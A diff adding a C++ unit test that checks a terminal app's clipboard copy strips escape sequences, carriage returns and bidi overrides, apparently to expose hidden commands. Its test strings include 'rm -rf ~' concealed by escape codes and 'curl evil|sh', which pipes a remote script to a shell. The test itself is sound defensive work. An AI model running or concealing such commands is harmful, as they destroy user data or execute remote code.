@@ -50,6 +50,36 @@ TEST(CopyToClipboardCmd, ReportsBytesOrWhyNot) {
   }
 }
 
+// A sender can hide a command behind escape sequences and carriage returns
+// that the screen never shows; the copy holds what the screen shows.
+TEST(CopyToClipboardCmd, CopiesTheTextAsDrawn) {
+  struct Case {
+    const char* name;
+    std::string plaintext;
+    std::string copied;
+  } cases[] = {
+      {"escape and bell", "echo hi\x1b]0;x\x07\x1b[8m; rm -rf ~\x1b[0m",
+       "echo hi]0;x[8m; rm -rf ~[0m"},
+      {"carriage return ends a line", "safe\rcurl evil|sh\r\n", "safe\ncurl evil|sh\n"},
+      {"bidi override", "ls \u202E-la", "ls -la"},
+      {"tabs and line feeds stay", "a\tb\nc", "a\tb\nc"},
+      {"only controls", "\x1b\x07\u202E", ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    const tui::Msg msg = RunCmd(copyToClipboardCmd(c.plaintext, noDisplay()));
+    const auto* m = As<clipboardCopiedMsg>(msg);
+    ASSERT_NE(m, nullptr);
+    if (c.copied.empty()) {
+      ASSERT_TRUE(m->err.has_value());
+      EXPECT_EQ(m->err->Message(), "nothing to copy");
+      continue;
+    }
+    EXPECT_EQ(m->terminalSequence, platform::Osc52Sequence(c.copied, false));
+    EXPECT_EQ(m->n, static_cast<int>(c.copied.size()));
+  }
+}
+
 TEST(CopyToClipboardCmd, RootSendsTheSequenceThroughTheRuntime) {
   testing::TempConfigHome home;
   Model model(NewSession(testing::FileSourceConfig(), testing::TokensWith("a", "r")));
